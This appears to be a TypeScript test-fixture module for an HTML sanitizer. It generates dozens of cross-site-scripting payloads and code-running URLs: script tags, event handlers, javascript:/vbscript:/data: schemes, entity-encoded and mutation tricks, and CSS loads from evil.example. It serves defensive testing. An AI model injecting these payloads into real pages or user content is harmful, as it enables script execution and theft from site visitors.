// Hostile markup and addresses as a shop owner, an editor or a reviewer could
// type them. `code` is what a payload runs if it ever gets to run: tests pass
// code that leaves a mark they can look for. It holds no blanks or quotes, so
// it fits an unquoted attribute and a URL as it is.

const b64 = (s: string) => btoa(unescape(encodeURIComponent(s)))
/** Every character as a decimal HTML entity, as an editor's paste can carry it. */
const decimal = (s: string) => [...s].map((c) => `&#${c.charCodeAt(0)};`).join('')
const hex = (s: string) => [...s].map((c) => `&#x${c.charCodeAt(0).toString(16)};`).join('')

/** Addresses that run code when opened, in the casings and encodings browsers still read as such. */
export function xssUrls(code: string): [string, string][] {
  return [
    ['javascript', `javascript:${code}`],
    ['javascript in mixed case', `JaVaScRiPt:${code}`],
    ['javascript in capitals with leading blanks', `  JAVASCRIPT:${code}`],
    ['javascript split by a tab', `java\tscript:${code}`],
    ['javascript split by a newline', `java\nscript:${code}`],
    ['javascript behind a control character', `\u0001javascript:${code}`],
    ['javascript percent-encoded', `javascript:${encodeURIComponent(code)}`],
    ['vbscript', `vbscript:msgbox(1)`],
    ['vbscript in capitals', `VBScript:msgbox(1)`],
    ['data text/html', `data:text/html,<script>${code}</script>`],
    ['data text/html in base64', `data:text/html;base64,${b64(`<script>${code}</script>`)}`],
    ['data in capitals', `DATA:text/html,<script>${code}</script>`],
    ['data svg', `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${code}"/>`],
    ['protocol-relative to another host', `//evil.example/x.html`],
  ]
}

/** Markup that runs code, leaves the page or restyles it when drawn as HTML. */
export function xssPayloads(code: string): [string, string][] {
  const js = `javascript:${code}`
  return [
    ['script tag', `<p>a</p><script>${code}</script>`],
    ['script tag in capitals', `<SCRIPT>${code}</SCRIPT>`],
    ['script split by nesting', `<scr<script>ipt>${code}</scr</script>ipt>`],
    ['script with a source', `<script src="data:text/javascript,${code}"></script>`],
    ['img onerror', `<img src=x onerror=${code}>`],
    ['img onerror in mixed case, slash for a blank', `<IMG/SRC=x/OnErRoR=${code}>`],
    ['svg onload', `<svg onload=${code}><circle r=1 /></svg>`],
    ['svg script', `<svg><script>${code}</script></svg>`],
    ['svg animate href', `<svg><a><animate attributeName=href values=${js} /><text y=20>x</text></a></svg>`],
    ['svg use of a data document', `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${code}"/></svg>`)}#x"/></svg>`],
    ['math href', `<math href="${js}"><mi>x</mi></math>`],
    ['math mglyph mutation', `<math><mtext><table><mglyph><style><img src=x onerror=${code}>`],
    ['body onload', `<body onload=${code}>x</body>`],
    ['details ontoggle', `<details open ontoggle=${code}>x</details>`],
    ['autofocus onfocus', `<input autofocus onfocus=${code}>`],
    ['marquee onstart', `<marquee onstart=${code}>x</marquee>`],
    ['video source onerror', `<video><source onerror=${code}></video>`],
    ['javascript href', `<a href="${js}">x</a>`],
    ['javascript href with tab entity', `<a href="jav&#x09;ascript:${code}">x</a>`],
    ['javascript href as decimal entities', `<a href="${decimal('javascript:')}${code}">x</a>`],
    ['javascript href as hex entities without semicolons', `<a href="${hex('javascript:').replace(/;/g, '')}${code}">x</a>`],
    ['javascript href upper case, leading blank', `<a href="  JaVaScRiPt:${code}">x</a>`],
    ['javascript href percent-encoded', `<a href="javascript:${encodeURIComponent(code)}">x</a>`],
    ['vbscript href', `<a href="vbscript:msgbox(1)">x</a>`],
    ['vbscript href in capitals', `<a href="VBSCRIPT:msgbox(1)">x</a>`],
    ['data href', `<a href="data:text/html;base64,${b64(`<script>${code}</script>`)}">x</a>`],
    ['data href in mixed case', `<a href="DaTa:text/html,<script>${code}</script>">x</a>`],
    ['data img src', `<img src="data:image/svg+xml,<svg onload=${code}>">`],
    ['iframe srcdoc', `<iframe srcdoc="<script>${code}</script>"></iframe>`],
    ['iframe javascript src', `<iframe src="${js}"></iframe>`],
    ['object data', `<object data="${js}"></object>`],
    ['embed', `<embed src="https://evil.example/x.swf">`],
    ['form action', `<form action="${js}"><button>go</button></form>`],
    ['meta refresh', `<meta http-equiv="refresh" content="0;url=${js}">`],
    ['base href', `<base href="${js}//">`],
    ['link stylesheet', `<link rel="stylesheet" href="https://evil.example/x.css">`],
    ['style tag import', `<style>@import "https://evil.example/x.css"; body{display:none}</style><p>x</p>`],
    ['style attribute url', `<p style="background:url(${js})">x</p>`],
    ['style attribute expression', `<p style="width:expression(${code})">x</p>`],
    ['style attribute overlay', `<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">x</div>`],
    ['style attribute escaped url', `<p style="background-image:\\75rl(https://evil.example/t.png)">x</p>`],
    ['style binding', `<p style="-moz-binding:url(https://evil.example/x.xml#x)">x</p>`],
    ['template content', `<template><img src=x onerror=${code}></template>`],
    ['noscript breakout', `<noscript><p title="</noscript><img src=x onerror=${code}>"></noscript>`],
    ['srcset', `<img src="https://ok.example/a.png" srcset="${js} 1x">`],
    ['video poster', `<video poster="${js}"></video>`],
    ['formaction', `<button formaction="${js}">x</button>`],
    ['unclosed attribute', `<img src="x" onerror="${code}"`],
    ['unclosed comment', `<!--<img src="--><img src=x onerror=${code}//">`],
    ['broken tag before a handler', `<<img src=x onerror=${code}//<`],
    ['attribute that closes early', `<a title="x"onmouseover=${code} href=#>x</a>`],
    ['CDATA in HTML', `<![CDATA[><img src=x onerror=${code}>]]>`],
  ]
}
